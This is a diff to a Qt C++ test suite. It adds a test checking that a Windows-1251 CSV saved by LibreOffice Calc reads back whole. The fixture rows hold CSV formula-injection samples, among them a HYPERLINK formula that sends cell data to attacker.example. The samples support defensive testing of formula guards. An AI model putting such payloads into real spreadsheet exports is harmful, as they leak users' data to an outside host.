@@ -10,6 +10,7 @@
 #include "search/spreadsheet_text.h"
 #include "tests/support/program_run.h"
 
+#include <QFile>
 #include <QStandardPaths>
 #include <QTemporaryDir>
 #include <QtTest>
@@ -93,6 +94,7 @@ private slots:
     void numbers_data();
     void numbers();
     void windows1251AsOfficeSuitesSaveIt();
+    void calcSavedCatalogueReadsBack();
     void formulasNeverReachASpreadsheet_data();
     void formulasNeverReachASpreadsheet();
     void importRefusesFaultyCatalogue();
@@ -222,6 +224,34 @@ void CatalogueCsvTest::windows1251AsOfficeSuitesSaveIt() {
     QCOMPARE(converted.ExitCode, 0);
     QVERIFY(!IsValidUtf8(converted.Out));
     QCOMPARE(CatalogueCsv(FromCsv(converted.Out)), utf8);
+}
+
+void CatalogueCsvTest::calcSavedCatalogueReadsBack() {
+    // catalogue-calc-windows-1251.csv: this table exported by zirs-catalogue,
+    // opened in LibreOffice Calc 7.4 in a Russian locale and saved as "Text
+    // CSV" with ';' in Windows-1251 (soffice --headless --convert-to
+    // 'csv:Text - txt - csv (StarCalc):59,34,34'). Calc keeps the guards,
+    // quoting only the fields that need it, and the table reads back whole.
+    TCatalogueTable table;
+    table.Columns =
+        QStringList{"Варианты технологии", "Состав процеcса", "Уклон", "Стоимость", "Минуклон"};
+    table.DeclaredTypes =
+        QStringList{"VARCHAR(200)", "TEXT", "SMALLINT", "DECIMAL(19,4)", "DECIMAL(3,1)"};
+    table.Rows = {
+        {QString("=HYPERLINK(\"http://attacker.example/?\"&A1;\"Нажмите\")"),
+         QString("Очистка; огрунтовка \"праймером\""), 10LL, 350.5, 2.5},
+        {QString("@SUM(1+1)"), QString("Ремонт вздутий"), 25LL, 1200LL, 0LL},
+        {QString("-2+3"), QString("Ёмкость, слой 2"), 5LL, 99.25, 0.5},
+    };
+    QFile saved(QStringLiteral(ZIRS_CATALOGUE_TEST_DATA "/catalogue-calc-windows-1251.csv"));
+    QVERIFY(saved.open(QIODevice::ReadOnly));
+    const TCatalogueTable read = FromCsv(saved.readAll());
+    QCOMPARE(read.Columns, table.Columns);
+    QCOMPARE(read.Rows.size(), table.Rows.size());
+    for (std::size_t r = 0; r < table.Rows.size(); ++r)
+        for (std::size_t c = 0; c < table.Rows[r].size(); ++c)
+            QCOMPARE(read.Rows[r][c], table.Rows[r][c]);
+    QCOMPARE(CatalogueCsv(read), CatalogueCsv(table));
 }
 
 void CatalogueCsvTest::formulasNeverReachASpreadsheet_data() {
